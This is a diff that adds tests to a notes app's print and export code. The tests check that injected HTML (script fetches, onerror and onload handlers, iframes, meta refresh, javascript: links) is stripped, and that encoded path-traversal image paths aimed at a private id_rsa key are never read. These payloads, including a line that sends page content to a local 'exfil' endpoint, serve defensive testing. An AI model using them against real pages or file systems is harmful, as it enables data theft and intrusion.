@@ -78,6 +78,38 @@ describe("Markdown with embedded images", () => {
   });
 });
 
+describe("print document runs and loads nothing of the note's own making", () => {
+  const hostile = [
+    "<script>fetch('http://127.0.0.1:9/exfil?data=' + document.body.innerHTML)</script>",
+    "<img src=\"data:,\" onerror=\"fetch('http://127.0.0.1:9/onerror')\">",
+    "<svg onload=\"fetch('http://127.0.0.1:9/svg')\"><rect width=\"1\" height=\"1\"/></svg>",
+    "<iframe src=\"http://127.0.0.1:9/frame\"></iframe>",
+    "<object data=\"http://127.0.0.1:9/object\"></object><embed src=\"http://127.0.0.1:9/embed\">",
+    "<link rel=\"stylesheet\" href=\"http://127.0.0.1:9/sheet\">",
+    "<meta http-equiv=\"refresh\" content=\"0;url=http://127.0.0.1:9/refresh\">",
+    "<base href=\"http://127.0.0.1:9/\">",
+    "<a href=\"javascript:fetch('http://127.0.0.1:9/link')\">go</a>",
+    "<form action=\"http://127.0.0.1:9/form\"><button formaction=\"http://127.0.0.1:9/b\">b</button></form>",
+  ].join("\n");
+  it.each(["markdown", "html"] as const)("%s", async (kind) => {
+    const text = kind === "html" ? `<html><body><p>Kept words</p>${hostile}</body></html>` : `# Kept words\n\n${hostile}\n`;
+    const doc = await buildPrintHtml(text, null, "T", "live", kind);
+    expect(doc).toContain("Kept words");
+    expect(doc).not.toMatch(/<script|onerror|onload|<iframe|<object|<embed|<link|http-equiv|<base|javascript:|127\.0\.0\.1/i);
+  });
+});
+
+describe("pictures outside the note's folder in exports", () => {
+  const escapes = ["%2E%2E/%2E%2E/private/id_rsa", "assets/%2e%2e/%2e%2e/%2e%2e/private/id_rsa", "..%2F..%2Fprivate%2Fid_rsa"];
+
+  it.each(escapes)("Markdown with embedded images leaves %s as written", async (src) => {
+    const read = vi.fn(async () => new Uint8Array([1, 2, 3]));
+    const out = await embedImages(`![k](${src})`, "/home/me/notes/n.md", read);
+    expect(read).not.toHaveBeenCalled();
+    expect(out).toEqual({ text: `![k](${src})`, embedded: 0, failed: 0 });
+  });
+});
+
 describe("waiting for the native PDF", () => {
   let handlers: EventHandler[] = [];
   const emit = (payload: unknown) => handlers.forEach((h) => h({ event: "pdf-export-done", payload } as never));
